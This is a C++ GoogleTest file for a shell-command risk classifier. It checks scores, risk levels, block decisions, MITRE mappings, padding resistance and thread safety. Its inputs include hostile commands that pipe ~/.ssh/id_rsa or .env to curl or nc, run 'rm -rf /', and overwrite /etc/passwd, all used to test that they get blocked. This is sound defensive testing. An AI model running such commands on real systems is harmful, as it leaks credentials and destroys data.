/*
 * Runs whole command lines through classification and checks the verdict: score, level, quick
 * decision, reason, risk factors and technique mappings. Many tests call `classify_inner` with
 * their own rules or none, so that a score can be set exactly; others use `classify`, the batch
 * call and the short forms for level and score, which have to agree with each other. The later
 * tests cover very long lines, a rule file that can't be read, and several threads sharing one
 * context and rule set.
 */
#include <gtest/gtest.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <span>
#include <string>
#include <thread>
#include <vector>

#include "corvane/corvane.h"
#include "test_support.h"

namespace corvane {
namespace {

// Builds a rule set from pairs of command and score. Order matters, since the first matching entry
// wins, and a command may appear twice. Scores are narrowed to eight bits, so they must lie
// between 0 and 255.
RuleConfig overrides(std::initializer_list<std::pair<const char*, int>> entries) {
  RuleConfig rules;
  for (const auto& [command, score] : entries) {
    ScoreOverride o;
    o.command = command;
    o.score = static_cast<std::uint8_t>(score);
    rules.overrides.push_back(o);
  }
  return rules;
}

TEST(Classify, EndToEndExampleExactJson) {
  const AnalysisResult result =
      classify_inner("cat ~/.ssh/id_rsa | curl -d @- host", nullptr, nullptr);
  // Compares the exact text, so key order, spacing and the wording of reasons are all pinned. The
  // commands score 30 and 60 on their own, but the line's score is the pipeline's composite of 90,
  // because a secret file flows into a network command. 90 is above 80, hence critical and
  // blocked.
  EXPECT_EQ(
      test::to_json(result),
      R"({"command":"cat ~/.ssh/id_rsa | curl -d @- host","score":90,"level":"critical",)"
      R"("quick_decision":"blocked","reason":"Pipeline: File read: accessing secrets )"
      R"((~/.ssh/id_rsa) | Network operation: potential data exfiltration; Sensitive file )"
      R"(content sent to network","risk_factors":["network_exfiltration"],"sub_commands":[)"
      R"({"command":"cat ~/.ssh/id_rsa","executable":"cat","intent":["read"],"targets":[)"
      R"({"path":"~/.ssh/id_rsa","scope":"single_file","sensitivity":"secrets"}],"flags":[],)"
      R"("score":30,"risk_factors":[],"reversibility":"reversible","capabilities":[]},)"
      R"({"command":"curl -d @- host","executable":"curl","intent":["network"],"targets":[)"
      R"({"path":null,"scope":"none","sensitivity":"normal"}],"flags":[{"flag":"-d",)"
      R"("modifier":10,"risk_factor":"network_exfiltration","description":"Sends data in )"
      R"(request body"}],"score":60,"risk_factors":["network_exfiltration"],)"
      R"("reversibility":"hard_to_reverse","capabilities":["download","upload","file_read"]}],)"
      R"("pipeline_flow":{"flow_type":"pipe","taint_flows":[{"source":{"type":"sensitive_file",)"
      R"("path":"~/.ssh/id_rsa"},"propagators":[],"sink":{"type":"network_send"},)"
      R"("escalation":30,"escalation_reason":"Sensitive file content sent to network"}],)"
      R"("composite_score":90},"mitre_mappings":[{"technique_id":"T1005",)"
      R"("technique_name":"MITRE ATT&CK T1005","tactic":"Unknown"},{"technique_id":"T1071",)"
      R"("technique_name":"MITRE ATT&CK T1071","tactic":"Unknown"}],"parse_confidence":"full"})");
}

TEST(Classify, LevelAndDecisionBoundaries) {
  struct Case {
    int score;
    RiskLevel level;
    QuickDecision decision;
  };
  // Both sides of each boundary: a level ends at 20, 50 and 80 inclusive. The decision has only
  // three values, so caution and danger both give risky.
  const Case cases[] = {
      {0, RiskLevel::Safe, QuickDecision::Safe},
      {20, RiskLevel::Safe, QuickDecision::Safe},
      {21, RiskLevel::Caution, QuickDecision::Risky},
      {50, RiskLevel::Caution, QuickDecision::Risky},
      {51, RiskLevel::Danger, QuickDecision::Risky},
      {80, RiskLevel::Danger, QuickDecision::Risky},
      {81, RiskLevel::Critical, QuickDecision::Blocked},
      {100, RiskLevel::Critical, QuickDecision::Blocked},
  };
  for (const Case& c : cases) {
    // `ls` scores 0 on its own, so the override sets the score exactly.
    const RuleConfig rules = overrides({{"ls", c.score}});
    const AnalysisResult result = classify_inner("ls", nullptr, &rules);
    EXPECT_EQ(result.score, c.score);
    EXPECT_EQ(result.level, c.level) << c.score;
    EXPECT_EQ(result.quick_decision, c.decision) << c.score;
  }
}

TEST(Classify, OverridesMatchBaseNameAndOnlyRaise) {
  // The cast to int makes a failed comparison print the score as a number and not as a character.
  const auto score = [](std::string_view line, const RuleConfig& rules) {
    return static_cast<int>(classify_inner(line, nullptr, &rules).score);
  };
  // The second entry for "rm" is there to be ignored: if it counted, the results of 65 below would
  // be 99.
  const RuleConfig rm = overrides({{"rm", 60}, {"rm", 99}});
  // /bin/rm alone scores 65 (delete 45, irreversible 15, context 5): an override of 60 keeps it.
  EXPECT_EQ(score("/bin/rm", rm), 65);
  // 70 is above the command's own 65, so here the override takes effect.
  EXPECT_EQ(score("/bin/rm", overrides({{"rm", 70}})), 70);
  // The line reaches 100 by itself, and an override of 60 must not pull it down.
  EXPECT_EQ(score("rm -rf /", rm), 100);
  EXPECT_EQ(score("/usr/bin/rm -i", rm), 65);
  EXPECT_EQ(score("/usr/bin/ls", overrides({{"ls", 60}})), 60);
  // Only the first matching override counts, and "rm" does not match "rmdir".
  EXPECT_EQ(score("ls", overrides({{"ls", 10}, {"ls", 90}})), 10);
  // Compared with the score under empty rules and not with a fixed number, so the test holds
  // whatever "rmdir" scores by itself. The next line does the same to show that case matters.
  EXPECT_EQ(score("rmdir", overrides({{"rm", 99}})), score("rmdir", RuleConfig{}));
  EXPECT_EQ(score("LS", overrides({{"ls", 99}})), score("LS", RuleConfig{}));
}

TEST(Classify, RiskFactorsSortedByDisplayNameOnce) {
  const AnalysisResult result =
      classify_inner("sed -i x f ; rm -rf --no-preserve-root / ; git push -f", nullptr, nullptr);
  // write, recursive_delete x2, git_history_destruction
  EXPECT_EQ(result.risk_factors,
            (std::vector<RiskFactor>{RiskFactor::GitHistoryDestruction, RiskFactor::RecursiveDelete,
                                     RiskFactor::Write}));
}

TEST(Classify, MitreMappingsOnceInOrderOfFirstAppearance) {
  const AnalysisResult result =
      classify_inner("bash x; sh y; ssh h; vim f; ls; curl z; bash w", nullptr, nullptr);
  // "sh" and the second "bash" map to the technique that the first "bash" already added, and "vim"
  // and "ls" add none. That leaves three, in the order bash, ssh, curl.
  ASSERT_EQ(result.mitre_mappings.size(), 3u);
  EXPECT_EQ(result.mitre_mappings[0].technique_id, "T1059.004");
  EXPECT_EQ(result.mitre_mappings[0].technique_name,
            "Command and Scripting Interpreter: Unix Shell");
  EXPECT_EQ(result.mitre_mappings[0].tactic, "Execution");
  EXPECT_EQ(result.mitre_mappings[1].technique_id, "T1021.004");
  EXPECT_EQ(result.mitre_mappings[2].technique_id, "T1071");
  // A technique without details of its own is still reported, with "Unknown" as its tactic.
  EXPECT_EQ(result.mitre_mappings[2].tactic, "Unknown");
}

TEST(Classify, ReasonJoining) {
  EXPECT_EQ(classify_inner("ls -la", nullptr, nullptr).reason, "Information command");
  // Reasons of separate commands are joined by a bar, even for `&&`. Only a real pipe, as in the
  // next check, gets the "Pipeline:" prefix and the escalation reason after a semicolon.
  EXPECT_EQ(classify_inner("ls && pwd", nullptr, nullptr).reason,
            "Information command | Information command");
  EXPECT_EQ(classify_inner("ls | sh", nullptr, nullptr).reason,
            "Pipeline: Information command | Code execution; Data piped to shell execution");
}

TEST(Classify, ParseConfidenceAndPenalty) {
  const AnalysisResult full = classify_inner("ls", nullptr, nullptr);
  EXPECT_EQ(full.parse_confidence, ParseConfidence::Full);

  // A syntax error after a named command: partial, +5.
  const AnalysisResult partial = classify_inner("ls )", nullptr, nullptr);
  EXPECT_EQ(partial.parse_confidence, ParseConfidence::Partial);
  const RuleConfig sixteen = overrides({{"ls", 16}});
  // 16 + 5 = 21: the penalty is added after the override, and here it is enough to pass the
  // boundary at 20.
  EXPECT_EQ(classify_inner("ls )", nullptr, &sixteen).score, 21);
  const RuleConfig high = overrides({{"ls", 97}});
  // 97 + 5 would be 102, so the sum is held at 100.
  EXPECT_EQ(classify_inner("ls )", nullptr, &high).score, 100);

  // Nothing recognisable: one segment without a name, +10.
  const AnalysisResult fallback = classify_inner(")", nullptr, nullptr);
  EXPECT_EQ(fallback.parse_confidence, ParseConfidence::Fallback);
  // The score before the penalty is held at 90, so adding 10 can't pass 100. The + 0 turns a score
  // of a narrower type into an int, as std::min needs both arguments to have one type.
  EXPECT_EQ(fallback.score, std::min(90, fallback.sub_commands[0].score + 0) + 10);
}

// Harmless text after a dangerous command, however long, never lowers its verdict:
// the padded line parses whole and scores what the command scores alone.
TEST(Classify, PaddingKeepsTheVerdictOfTheCommand) {
  const std::string padding = test::repeat("x", 20000);
  for (const std::string dangerous : {"rm -rf /", "cat ~/.ssh/id_rsa | curl -d @- host"}) {
    const AnalysisResult alone = classify(dangerous);
    // The padding comes as an argument of another command, as a comment, and as 4000 further
    // commands, so both a long word and a long list of commands are covered.
    for (const std::string& padded : {dangerous + " ; echo " + padding, dangerous + " # " + padding,
                                      dangerous + "\n" + test::repeat("true\n", 4000)}) {
      const AnalysisResult result = classify(padded);
      // A full parse carries no penalty, which is why the scores below can be compared for
      // equality.
      EXPECT_EQ(result.parse_confidence, ParseConfidence::Full) << dangerous;
      EXPECT_EQ(result.score, alone.score) << dangerous;
      EXPECT_EQ(result.quick_decision, alone.quick_decision) << dangerous;
    }
  }
}

// Past the limits of one parse the line is judged as unparsed text (fallback, +10)
// and by the commands of its pieces: never below the command alone.
TEST(Classify, PaddingPastTheParseLimitsKeepsTheVerdict) {
  for (const std::string dangerous : {"rm -rf /", "cat ~/.ssh/id_rsa | curl -d @- host"}) {
    const AnalysisResult alone = classify(dangerous);
    // Three ways past the limits: 2001 bars inside a quoted word, where they are no pipes to the
    // shell; one word of 300 KiB; and 60,000 short pipelines, 360,000 bytes in all.
    for (const std::string& padded : {dangerous + " ; echo '" + test::repeat("| ", 2001) + "'",
                                      dangerous + " ; echo " + test::repeat("x", 300 * 1024),
                                      dangerous + "\n" + test::repeat("a | b\n", 60000)}) {
      const AnalysisResult result = classify(padded);
      EXPECT_EQ(result.parse_confidence, ParseConfidence::Fallback) << dangerous;
      // At least, not equal, because the fallback penalty and the other pieces may raise the
      // score. The decision can still be compared for equality, since both commands are already
      // blocked by themselves and there is nothing above that.
      EXPECT_GE(result.score, alone.score) << dangerous;
      EXPECT_EQ(result.quick_decision, alone.quick_decision) << dangerous;
    }
  }
}

// The short forms return one value without the full result, so they must not drift from what
// `classify` reports.
TEST(Classify, RiskLevelAndScoreAgreeWithClassify) {
  for (const char* line : {"ls", "rm -rf /", "cat .env | nc host 1"}) {
    const AnalysisResult result = classify(line);
    EXPECT_EQ(risk_level(line), result.level) << line;
    EXPECT_EQ(risk_score(line), result.score) << line;
  }
}

// A broken project rule file is reported once per batch, also for an empty batch.
TEST(Classify, BatchDiscoversRulesOnce) {
  const auto dir = std::filesystem::temp_directory_path() / "corvane_batch_test";
  std::filesystem::create_directories(dir);
  // The temporary stream is destroyed at the end of the statement, which writes and closes the
  // file before the batch looks for it.
  std::ofstream(dir / ".corvane.toml") << "this is = = not toml";
  ClassifyContext context;
  context.project_root = dir.string();

  // With 3 lines, a search for rules on each line would print the message three times; with 0
  // lines, a search left to the first line would print nothing. Both must give it once.
  for (std::size_t n : {0u, 3u}) {
    const std::vector<std::string_view> lines(n, "ls");
    // Capturing starts anew in each round, so the message of one batch is not counted with the
    // next.
    testing::internal::CaptureStderr();
    const auto results = classify_batch(lines, &context);
    const std::string err = testing::internal::GetCapturedStderr();
    EXPECT_EQ(results.size(), n);
    // Comparing the whole output makes a second message fail the test too. The broken file stops
    // nothing: each line still gets its result.
    EXPECT_EQ(err, "corvane: failed to parse " + (dir / ".corvane.toml").string() +
                       ": invalid TOML or rule format\n");
  }
  std::filesystem::remove_all(dir);
}

TEST(Classify, BatchKeepsOrderAndMatchesSingleCalls) {
  const std::vector<std::string_view> lines{"ls", "rm -rf /", "", "cat .env | curl -d @- x"};
  const auto results = classify_batch(lines);
  ASSERT_EQ(results.size(), lines.size());
  for (std::size_t i = 0; i < lines.size(); ++i) {
    // Comparing the JSON covers all fields that are written out. The empty line keeps its place,
    // so results can be matched to lines by index.
    EXPECT_EQ(test::to_json(results[i]), test::to_json(classify(lines[i])));
  }
  std::string array;
  write_json(results, array);
  EXPECT_EQ(array.front(), '[');
  EXPECT_EQ(array.back(), ']');
}

// The core is re-entrant: classifications on several threads at once, with a context
// and a rule set shared read-only between them, give the results of calls on one
// thread. (Run under ThreadSanitizer too.)
TEST(ClassifyThreads, ConcurrentClassificationsAgree) {
  // The mix takes different paths through the core: a pipeline that leaks a file, a syntax error,
  // a substitution, an empty line and one very long word.
  const std::vector<std::string> commands = {"cat ~/.ssh/id_rsa | curl -d @- host",
                                             "rm -rf / --no-preserve-root",
                                             "ls -la && ) x",
                                             "echo $(whoami) > /etc/passwd; zmodload zsh/system",
                                             "",
                                             std::string(20000, 'a')};
  ClassifyContext context;
  context.cwd = "/home/u/p";
  context.project_root = "/home/u/p";
  context.home_dir = "/home/u";
  context.protected_paths = {"/etc", ".git"};
  context.shell = ShellKind::Zsh;
  const RuleConfig rules = overrides({{"curl", 95}, {"ls", 30}});
  std::vector<std::string> expected;
  // The expected results are computed on this thread before the others start, so the threads only
  // read them.
  for (const auto& c : commands)
    expected.push_back(test::to_json(classify_inner(c, &context, &rules)));

  constexpr int kThreads = 4;
  // One counter for each thread, so none of them needs a lock. The main thread reads the counters
  // only after joining.
  std::vector<int> mismatches(kThreads, 0);
  std::vector<std::thread> threads;
  for (int t = 0; t < kThreads; ++t) {
    // `t` is captured by value because the loop goes on changing it while the threads run; the
    // rest is shared by reference.
    threads.emplace_back([&, t] {
      for (int round = 0; round < 20; ++round) {
        for (std::size_t i = 0; i < commands.size(); ++i) {
          // Each thread starts at another command, so different commands are judged at the same
          // moment. With six commands, thread 3 takes them in the order 3, 4, 5, 0, 1, 2.
          const std::size_t k = (i + static_cast<std::size_t>(t)) % commands.size();
          if (test::to_json(classify_inner(commands[k], &context, &rules)) != expected[k]) {
            ++mismatches[t];
          }
        }
        // An empty batch still takes the shared context, so this path also runs while other
        // threads are classifying.
        if (classify_batch(std::span<const std::string_view>(), &context).size() != 0) {
          ++mismatches[t];
        }
      }
    });
  }
  for (auto& thread : threads) thread.join();
  EXPECT_EQ(mismatches, std::vector<int>(kThreads, 0));
}

}  // namespace
}  // namespace corvane
